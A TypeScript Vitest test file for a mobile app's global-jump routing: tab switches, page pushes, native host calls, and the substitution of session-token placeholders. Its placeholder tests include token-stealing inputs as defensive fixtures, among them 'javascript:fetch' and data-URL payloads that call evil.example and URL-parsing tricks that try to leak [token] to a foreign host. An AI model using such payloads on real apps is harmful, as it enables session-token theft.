import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { pageContext } from '../testing/harness';
import { AppManage } from './AppManage';
import { ChannelUtil } from './ChannelUtil';
import { EventBusUtil, onVelaNotifyEvent } from './EventBusUtil';
import type { BuildContext } from './page/BuildContext';
import { PageState } from './page/PageState';
import { VelaPushRoute } from './page/VelaPushRoute';

const NATIVE_JUMP = 'Vela_Module_MethodChannel_nativeGlobalJump';
const session = AppManage._sharedInstance();

// What the jump did, in order: tab switches on the bus, module pages pushed, host calls.
let log: string[];
let hostCalls: unknown[];
let pushes: [BuildContext | undefined, string, Record<string, unknown>][];
let stopListening: () => void;

function classpath(map: unknown): string {
  return map === null ? 'null' : String((map as { classpath?: unknown }).classpath);
}

beforeEach(() => {
  vi.useFakeTimers();
  session.pageStates = [];
  session.header = { token: 'tk', cert_token: 'ct' };
  session.tabRefreshFlags = [false, false, false, false];
  log = [];
  hostCalls = [];
  pushes = [];
  vi.spyOn(console, 'debug').mockImplementation(() => {});
  vi.spyOn(ChannelUtil, 'communicateFunction').mockImplementation(async (method, args) => {
    if (method !== NATIVE_JUMP) return null as never;
    const maps = args as { a_params_map: unknown; i_params_map: unknown };
    log.push(`host ${classpath(maps.a_params_map)} ${classpath(maps.i_params_map)}`);
    hostCalls.push(args);
    return null as never;
  });
  vi.spyOn(VelaPushRoute, 'velaPush').mockImplementation((context, name, params) => {
    log.push(`page ${name}`);
    pushes.push([context, name, params]);
  });
  stopListening = EventBusUtil._sharedInstance().on(onVelaNotifyEvent, (event) => {
    if (event.name === 'changeHomeIndex') log.push(`tab ${JSON.stringify(event.params.index)}`);
  });
});

afterEach(() => {
  stopListening();
  vi.useRealTimers();
  vi.restoreAllMocks();
});

async function jump(text: unknown): Promise<void> {
  session.case99GlobalJump(typeof text === 'string' ? text : JSON.stringify(text));
  await vi.advanceTimersByTimeAsync(0);
}

const webPage = { classpath: 'MyWebView', url: 'u', title: 't' };

describe('a global jump', () => {
  it.each([
    [
      'switches the tab, then opens the module page',
      { home_index: '2', f_params_map: webPage },
      ['tab 2'],
      ['page MyWebView'],
    ],
    [
      'with an empty tab calls the host at once',
      { home_index: '', a_params_map: { classpath: 'A' } },
      ['host A null'],
      [],
    ],
    [
      'counts the tab text "null" as empty',
      { home_index: 'null', f_params_map: webPage },
      ['page MyWebView'],
      [],
    ],
    [
      'counts a null tab as empty',
      { home_index: null, i_params_map: { classpath: 'I' } },
      ['host null I'],
      [],
    ],
    ['with only a tab switches and does nothing more', { home_index: '1' }, ['tab 1'], []],
    ['reads a tab that is no whole number as 0', { home_index: 'x' }, ['tab 0'], []],
    [
      'calls the host after the tab switch too',
      { home_index: '3', i_params_map: { classpath: 'I' } },
      ['tab 3'],
      ['host null I'],
    ],
    [
      'opens the module page only when it also carries native maps',
      {
        f_params_map: { classpath: 'ScanPage' },
        a_params_map: { classpath: 'A' },
        i_params_map: { classpath: 'I' },
      },
      ['page ScanPage'],
      [],
    ],
    ['sends a missing iOS map as null', { a_params_map: { classpath: 'A' } }, ['host A null'], []],
    ['sends a missing Android map as null', { i_params_map: { classpath: 'I' } }, ['host null I'], []],
    [
      'sends a native map that is no object as null',
      { a_params_map: 'A', i_params_map: { classpath: 'I' } },
      ['host null I'],
      [],
    ],
    ['does nothing without any target', { other: 1 }, [], []],
  ])('%s', async (_label, text, atOnce, after300ms) => {
    await jump(text);
    expect(log).toEqual(atOnce);
    await vi.advanceTimersByTimeAsync(299);
    expect(log).toEqual(atOnce);
    await vi.advanceTimersByTimeAsync(1);
    expect(log).toEqual([...atOnce, ...after300ms]);
  });

  it.each([
    '',
    'not json',
    '[1]',
    '"text"',
    'null',
    '{"home_index":2,"a_params_map":{"classpath":"A"}}',
    '{"home_index":"1","f_params_map":{}}',
    '{"f_params_map":"MyWebView"}',
    '{"f_params_map":null,"a_params_map":{"classpath":"A"}}',
    '{"f_params_map":{"classpath":1}}',
  ])('rejects %j and does nothing', async (text) => {
    await jump(text);
    await vi.advanceTimersByTimeAsync(1000);
    expect(log).toEqual([]);
  });

  it('hands the host the native maps as a pair', async () => {
    await jump({ a_params_map: { classpath: 'A', id: '9' } });
    expect(hostCalls).toEqual([{ a_params_map: { classpath: 'A', id: '9' }, i_params_map: null }]);
  });

  it('pushes from the newest open page, or from the root stack when none is open', async () => {
    await jump({ f_params_map: webPage });
    const older = new (class extends PageState {})();
    const newer = new (class extends PageState {})();
    older.context = pageContext().context;
    newer.context = pageContext().context;
    session.pageStates = [older, newer];
    await jump({ f_params_map: webPage });
    expect(pushes.map(([context]) => context)).toEqual([undefined, newer.context]);
    expect(pushes[1][2]).toEqual(webPage);
  });
});

describe('placeholders', () => {
  async function pushedParams(params: Record<string, unknown>): Promise<Record<string, unknown>> {
    await jump({ f_params_map: { classpath: 'MyWebView', ...params } });
    return pushes[0][2];
  }

  it('are replaced inside strings at any depth', async () => {
    const params = await pushedParams({
      url: 'h5?t=[token]&c=[cert_token]',
      deep: { list: ['[token]', { k: '[cert_token][token]' }], n: 1, b: true, z: null },
    });
    expect(params).toEqual({
      classpath: 'MyWebView',
      url: 'h5?t=tk&c=ct',
      deep: { list: ['tk', { k: 'cttk' }], n: 1, b: true, z: null },
    });
  });

  it('take the session values exactly as they are, quotes and placeholder look-alikes included', async () => {
    session.header = { token: 'a"b\\c$&$1[cert_token]', cert_token: '}{' };
    expect(await pushedParams({ url: '[token]|[cert_token]' })).toEqual({
      classpath: 'MyWebView',
      url: 'a"b\\c$&$1[cert_token]|}{',
    });
  });

  it('become "" without a session', async () => {
    session.header = {};
    expect((await pushedParams({ url: '[token][cert_token]' })).url).toBe('');
  });

  it('leave a text without placeholders as parsed', async () => {
    const params = { url: 'https://x/?a=[tok]', list: [1, '2'] };
    expect(await pushedParams(params)).toEqual({ classpath: 'MyWebView', ...params });
  });

  it('give a foreign address in the host’s maps nothing too, and fill the rest', async () => {
    const foreign = 'https://other.example/?t=[token]';
    const operator = 'http://127.0.0.1:8787/pelmo/a.html?t=[token]';
    await jump({
      a_params_map: { classpath: 'A', token: '[token]', url: foreign },
      i_params_map: { url: operator, list: [foreign, '[cert_token]'] },
    });
    expect(hostCalls).toEqual([
      {
        a_params_map: { classpath: 'A', token: 'tk', url: 'https://other.example/?t=' },
        i_params_map: {
          url: 'http://127.0.0.1:8787/pelmo/a.html?t=tk',
          list: ['https://other.example/?t=', 'ct'],
        },
      },
    ]);
  });

  // Each form as the browser reads it; the wrong rule each one catches is named after it.
  it.each([
    ['one slash after the scheme (a "scheme://" test)', 'https:/evil.example/?t=[token]', 'foreign'],
    [
      'backslashes after the scheme (a test for slashes only)',
      'https:\\\\evil.example/?t=[token]',
      'foreign',
    ],
    ['no slash after the scheme (a test for one or two slashes)', 'http:evil.example/?t=[token]', 'foreign'],
    ['an upper-case scheme (a case-sensitive test)', 'HTTPS://evil.example/?t=[token]', 'foreign'],
    [
      'a mixed-case scheme of the operator (a text prefix test)',
      'HtTp://127.0.0.1:8787/a?t=[token]',
      'operator',
    ],
    [
      'the operator’s host as a user name (a text prefix test)',
      'http://127.0.0.1:8787@evil.example/?t=[token]',
      'foreign',
    ],
    [
      'the operator’s host on https (a host test without the scheme)',
      'https://127.0.0.1:8787/a?t=[token]',
      'foreign',
    ],
    ['the operator’s host on another port (a host name test)', 'http://127.0.0.1:9/a?t=[token]', 'foreign'],
    [
      'one slash before the operator’s host: a path of the page’s own host',
      'http:/127.0.0.1:8787/a?t=[token]',
      'foreign',
    ],
    ['a leading space (no trimming)', ' https://evil.example/?t=[token]', 'foreign'],
    [
      'a leading space before the operator (trimming counted as foreign)',
      ' http://127.0.0.1:8787/a?t=[token]',
      'operator',
    ],
    [
      'a tab inside the scheme (trimming only)',
      '\tjava\tscript:fetch("//evil.example/?"+"[token]")',
      'foreign',
    ],
    ['no scheme', '//evil.example/?t=[token]', 'foreign'],
    ['no scheme, with backslashes', '\\\\evil.example/?t=[token]', 'foreign'],
    ['no scheme, with a slash and a backslash', '/\\evil.example/?t=[token]', 'foreign'],
    ['a script (addresses with a host only)', 'javascript:fetch("//evil.example/?"+"[token]")', 'foreign'],
    ['a script with a mixed-case scheme', 'JavaScript:location="//evil.example/?[token]"', 'foreign'],
    ['an inline document', 'data:text/html,<img src="//evil.example/?[token]">', 'foreign'],
    ['another scheme with a host', 'weixin://dl/business/?t=[token]', 'foreign'],
    ['a plain value with a colon (any parsed scheme counted as foreign)', 'memid:[token]', 'plain'],
    [
      'a relative path (any text the parser refuses counted as foreign)',
      'pelmo_app_web/a.html?t=[token]',
      'plain',
    ],
    ['a path from the root', '/pelmo/a.html?t=[token]', 'plain'],
  ])('%s: %j', async (_label, value, kind) => {
    await jump({ a_params_map: { classpath: 'A', url: value } });
    const url = kind === 'foreign' ? value.replace('[token]', '') : value.replace('[token]', 'tk');
    expect(hostCalls).toEqual([{ a_params_map: { classpath: 'A', url }, i_params_map: null }]);
  });

  it('give an address off the operator’s hosts nothing, and fill those on them', async () => {
    const params = await pushedParams({
      url: 'https://other.example/a?t=[token]&c=[cert_token]',
      share: '//other.example/s?t=[token]',
      own: 'http://localhost:3000/pelmo/a.html?t=[token]',
      operator: 'http://127.0.0.1:8787/pelmo/a.html?t=[token]',
      deep: ['https://other.example/?c=[cert_token]', 'h5?t=[token]'],
    });
    expect(params).toEqual({
      classpath: 'MyWebView',
      url: 'https://other.example/a?t=&c=',
      share: '//other.example/s?t=',
      own: 'http://localhost:3000/pelmo/a.html?t=',
      operator: 'http://127.0.0.1:8787/pelmo/a.html?t=tk',
      deep: ['https://other.example/?c=', 'h5?t=tk'],
    });
  });
});

describe('a native jump to a course page', () => {
  it.each([
    ['i_params_map', 'QVXNewVersionSeriesCourseController'],
    ['i_params_map', 'QVXNewversionCourseDetailController'],
    ['i_params_map', 'InfomationDetailViewController'],
    ['a_params_map', 'com.Mirabond.pelmo_vela_project.activity.course.CoursePackageInformationActivity'],
    ['a_params_map', 'com.Mirabond.pelmo_vela_project.activity.course.MorviInformationActivity'],
    ['a_params_map', 'com.Mirabond.pelmo_vela_project.activity.web.CourseWebViewActivity'],
  ])('in %s (%s) marks the academy tab for a reload, even when the host fails', async (key, id) => {
    vi.mocked(ChannelUtil.communicateFunction).mockRejectedValue(new Error('no host'));
    await jump({ [key]: { classpath: id } });
    expect(session.tabRefreshFlags).toEqual([false, false, true, false]);
  });

  it.each([
    ['an iOS id on the Android side', { a_params_map: { classpath: 'QVXNewversionCourseDetailController' } }],
    ['another page', { i_params_map: { classpath: 'MessageViewController' } }],
  ])('leaves the flags alone for %s', async (_label, text) => {
    await jump(text);
    expect(session.tabRefreshFlags).toEqual([false, false, false, false]);
  });
});
